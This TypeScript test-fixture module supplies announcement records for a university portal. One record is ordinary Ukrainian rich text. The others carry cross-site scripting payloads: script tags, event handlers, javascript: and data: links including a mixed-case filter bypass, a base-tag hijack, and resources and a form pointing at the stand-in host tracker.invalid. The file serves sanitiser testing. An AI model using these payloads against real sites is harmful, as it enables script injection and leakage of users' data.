/*
 * Supplies announcement records for the portal's data set, as plain constants with no logic at run
 * time. The first record is ordinary rich text that should keep its structure; the others each
 * gather one family of markup that a renderer has to keep from acting. The two exported constants
 * are written into those bodies when the module loads, so a check that imports them looks for the
 * same window property and the same host as the records use. Change them here, not in a copy
 * elsewhere.
 */
import type { JsonObject } from './json';

// Announcements whose bodies carry what an office's editor produces, and bodies with markup
// that must never act in the app: scripts, handlers, script links, covering styles, resources
// on other hosts. Each hostile body keeps ordinary text around the markup, so a screen can be
// checked for showing it.

/** The window property a hostile body would set if anything in it ran. */
export const HOSTILE_FLAG = '__lumoraHostile';

/** A host that is never the portal's: any request to it is a leak. */
export const FOREIGN_HOST = 'tracker.invalid';

/**
 * A path without a host, so it resolves against the portal that serves the announcement. It
 * appears in the ordinary record and again in the one with event handlers, where the picture has
 * to load for its onload to have a chance to fire.
 */
const picture = '/api/file/get/announcement/1765368000__shcheplennia.png';

/**
 * Each handler or script that sets the flag writes its own word, such as 'onerror' or 'svg', so a
 * failed check shows which one ran. The details of the markup matter: src="x" is there to fail and
 * trigger onerror, and the link with a leading space and mixed case gets past a plain comparison
 * with "javascript:", though browsers accept it. In record 35 the base tag would send
 * relative-to-base.png to the foreign host, and the address starting with // takes the page's own
 * scheme. Keep the text before and after, which shows that nothing else was lost.
 */
export const announcementCases: readonly { record: JsonObject; facultyId?: number }[] = [
  {
    record: {
      id: 30,
      titleUk: 'Вимоги до оформлення курсових робіт',
      titleImageUrl: '1759305600__biblioteka.png',
      textUk:
        '<h1>Курсові роботи</h1><h2>Загальні вимоги</h2><p>Роботу подають <b>українською мовою</b>, <i>шрифт Times New Roman</i>, <u>кегль 14</u>, інтервал <span style="font-weight: bold; color: #ff0000">1,5</span>.</p>' +
        '<h4>Структура</h4><ol><li>Титульний аркуш</li><li>Зміст<ul><li>вступ;</li><li>основна частина;</li><li>висновки.</li></ul></li><li>Список літератури</li></ol>' +
        `<p><img src="${picture}" alt="Зразок титульного аркуша" width="600" height="400"></p>` +
        '<table border="1"><thead><tr><th>Етап</th><th>Термін</th></tr></thead><tbody><tr><td>Вибір теми</td><td>до 1 жовтня</td></tr><tr><td>Подання роботи</td><td>до 1 грудня</td></tr></tbody></table>' +
        '<p>Зразки — на <a href="https://portal.example.edu.ua/coursework">сторінці кафедри</a>.<br>Питання: <a href="mailto:nv@example.edu.ua">nv@example.edu.ua</a></p>' +
        '<p class="MsoNormal"><font color="#1f4e79">Текст, вставлений з текстового редактора</font><o:p></o:p></p><hr><blockquote>Бажаємо успіхів!</blockquote>',
      createdAt: '2024-03-05T10:00:00',
      announcementFromType: 1,
    },
  },
  {
    record: {
      id: 31,
      titleUk: 'Вебінар з академічної доброчесності',
      textUk:
        '<p>Текст перед сценарієм.</p>' +
        `<script>window.${HOSTILE_FLAG} = 'script'; alert('script');</script>` +
        `<noscript><p>Запасний текст сценарію</p></noscript>` +
        `<p>Текст після сценарію.</p><script src="http://${FOREIGN_HOST}/x.js"></script>`,
      createdAt: '2024-02-20T09:00:00',
      announcementFromType: 2,
    },
  },
  {
    record: {
      id: 32,
      titleUk: 'Фотозвіт з дня відкритих дверей',
      textUk:
        '<p>Текст перед світлинами.</p>' +
        `<img src="x" onerror="window.${HOSTILE_FLAG} = 'onerror'; alert('onerror')">` +
        `<img src="${picture}" onload="window.${HOSTILE_FLAG} = 'onload'" alt="Світлина з порталу">` +
        `<p onclick="window.${HOSTILE_FLAG} = 'onclick'" onmouseover="window.${HOSTILE_FLAG} = 'hover'">Абзац з обробниками подій.</p>` +
        `<svg onload="window.${HOSTILE_FLAG} = 'svg'"><text>svg</text></svg>` +
        '<p>Текст після світлин.</p>',
      createdAt: '2024-02-15T12:30:00',
      announcementFromType: 3,
    },
  },
  {
    record: {
      id: 33,
      titleUk: 'Корисні посилання для першокурсників',
      textUk:
        `<p>Посилання: <a href="javascript:window.${HOSTILE_FLAG} = 'link'; alert('link')">натисніть тут</a>, ` +
        `<a href=" JaVaScRiPt:alert('mixed')">ще тут</a> і <a href="data:text/html,<script>alert(1)</script>">тут</a>.</p>` +
        '<p>Текст після посилань.</p>',
      createdAt: '2024-02-10T08:00:00',
      announcementFromType: 1,
    },
  },
  {
    record: {
      id: 34,
      titleUk: 'Термінове повідомлення деканату',
      textUk:
        '<p>Текст перед блоком.</p>' +
        '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; ' +
        'background: #ff0000; color: #ffffff; font-size: 400px; margin: -500px; transform: scale(10); ' +
        'opacity: 0.99">Текст у блоці з величезним стилем.</div>' +
        '<p style="position: absolute; top: -1000px">Абзац, який намагається сховатися.</p>' +
        '<p>Текст після блоку.</p>',
      createdAt: '2024-02-05T16:45:00',
      announcementFromType: 2,
    },
  },
  {
    record: {
      id: 35,
      titleUk: 'Матеріали конференції',
      textUk:
        `<base href="http://${FOREIGN_HOST}/"><meta http-equiv="refresh" content="0; url=http://${FOREIGN_HOST}/">` +
        `<link rel="stylesheet" href="http://${FOREIGN_HOST}/x.css"><style>* { display: none !important; }</style>` +
        '<p>Текст перед вкладеннями.</p>' +
        `<img src="http://${FOREIGN_HOST}/pixel.png" alt="стеження">` +
        `<img src="//${FOREIGN_HOST}/pixel2.png">` +
        `<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">` +
        `<iframe src="http://${FOREIGN_HOST}/frame" width="900" height="900"></iframe>` +
        `<video src="http://${FOREIGN_HOST}/v.mp4" autoplay controls>Запасний текст відео</video>` +
        `<audio src="http://${FOREIGN_HOST}/a.mp3" autoplay></audio>` +
        `<object data="http://${FOREIGN_HOST}/o.swf"></object><embed src="http://${FOREIGN_HOST}/e.swf">` +
        `<form action="http://${FOREIGN_HOST}/post" method="post"><input name="q" value="x"><button>Надіслати</button></form>` +
        `<img src="relative-to-base.png">` +
        '<p>Текст після вкладень.</p>',
      createdAt: '2024-01-30T11:00:00',
      announcementFromType: 3,
    },
  },
];
